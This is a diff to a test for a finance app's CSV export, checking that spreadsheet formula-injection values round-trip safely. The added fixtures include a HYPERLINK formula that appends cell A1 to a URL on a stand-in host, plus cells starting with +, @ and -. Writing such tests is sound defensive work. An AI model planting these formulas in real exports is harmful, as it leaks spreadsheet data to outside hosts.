@@ -234,6 +234,10 @@ describe("the app's own CSV export reads back to the same movements", () => {
       { date: '2024-03-04', type: 'ingreso', category: 'Salario', desc: 'Marzo', accountId: 'cash', amount: 3000000 },
       { date: '2024-03-01', type: 'egreso', category: 'Hogar', desc: 'línea\nnueva', accountName: 'Banco', amount: 1234567 },
       { date: '2024-02-29', type: 'egreso', category: 'Varios', desc: '', accountName: 'Banco', amount: 99.6 },
+      // written inert for spreadsheets, read back as typed
+      { date: '2024-02-28', type: 'egreso', category: '+Extras', desc: '=HYPERLINK("http://x.example/?"&A1,"ver")', accountName: 'Banco', amount: 10 },
+      { date: '2024-02-27', type: 'ingreso', category: '@Ventas', desc: "-2+3 y 'comillas'", accountName: 'Banco', amount: 20 },
+      { date: '2024-02-26', type: 'egreso', category: 'Varios', desc: "'ya con apóstrofo", accountName: 'Banco', amount: 30 },
     ];
     const csv = buildFinancesCsv(movements, (id) => (id === 'cash' ? 'Efectivo' : null));
     const { table, rows } = read(new TextEncoder().encode(csv));
